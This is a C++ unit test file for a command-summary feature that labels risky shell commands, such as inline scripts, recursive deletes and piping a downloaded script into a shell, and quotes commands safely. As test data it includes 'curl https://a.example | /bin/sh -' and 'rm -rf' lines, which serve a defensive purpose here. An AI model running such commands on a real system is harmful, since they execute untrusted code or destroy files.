#include "host/view/CommandSummary.h"

#include <gtest/gtest.h>
#include <vector>

namespace korvo::host {
namespace {

using Words = std::vector<std::string>;

TEST(CommandSummary, SaysWhatIsRisky)
{
    constexpr std::string_view inlineText = "Runs an inline shell or script command.";
    constexpr std::string_view env = "Runs a command through env wrapper.";
    constexpr std::string_view deletes = "Deletes files recursively.";
    constexpr std::string_view download = "Runs a script downloaded from the internet.";
    const struct {
        Words command;
        std::string_view summary;
    } cases[] = {
        {{}, "Empty resume command."},
        {{"vim", "-r"}, ""},
        {{"/usr/bin/xargs", "ls"}, inlineText},
        {{"bash"}, ""},
        {{"bash", "script.sh", "-c"}, ""},
        {{"bash", "-lc", "ls"}, inlineText},
        {{"bash", "-c"}, inlineText},
        {{"fish", "--command=ls"}, inlineText},
        {{"python3", "-c", "1"}, inlineText},
        {{"node", "--eval", "1"}, inlineText},
        {{"node", "server.js"}, ""},
        {{"rm", "-rf", "x"}, deletes},
        {{"rm", "--recursive", "x"}, deletes},
        {{"rm", "-f", "x"}, ""},
        {{"env", "FOO=1"}, env},
        {{"env", "-u", "HOME", "FOO=1", "rm", "-r", "d"}, deletes},
        {{"env", "--", "vim"}, env},
        {{"env", "-u"}, env},
        {{"vim", "curl https://a.example |\t/bin/sh -"}, download},
        {{"vim", "ls | less"}, ""},
    };
    for (const auto& each : cases)
        EXPECT_EQ(summarizeCommand(each.command).value_or(""), each.summary) << quoteForShell(each.command);
}

TEST(CommandSummary, QuotesAsAShellReadsIt)
{
    EXPECT_EQ(quoteForShell(Words{"ls", "-l", "a b", "it's", "", "é"}), R"(ls -l 'a b' 'it'\''s' '' é)");
    EXPECT_EQ(quoteForShell(Words{"a\nb", "\xFF" "a"}), R"('a\u{a}b' '\xff\x61')");
    EXPECT_EQ(quoteForShell(Words{"txt.\u202Eexe"}), R"('txt.\u{202e}exe')"); // would be read backwards
}

TEST(CommandSummary, KnowsShellsAndInterpretersByName)
{
    for (const std::string_view name : {"sh", "tcsh", "eval"})
        EXPECT_TRUE(isShellName(name)) << name;
    for (const std::string_view name : {"bash5", "sh.exe", ""})
        EXPECT_FALSE(isShellName(name)) << name;
    for (const std::string_view name : {"python", "python3.12", "node-18", "node.exe", "awk", "awk5", "gawk", "perl5.36"})
        EXPECT_TRUE(isInterpreterName(name)) << name;
    for (const std::string_view name : {"pythonw", "py", "nodejs", "awkx", "nawk", "rubocop", ""})
        EXPECT_FALSE(isInterpreterName(name)) << name;
}

} // namespace
} // namespace korvo::host
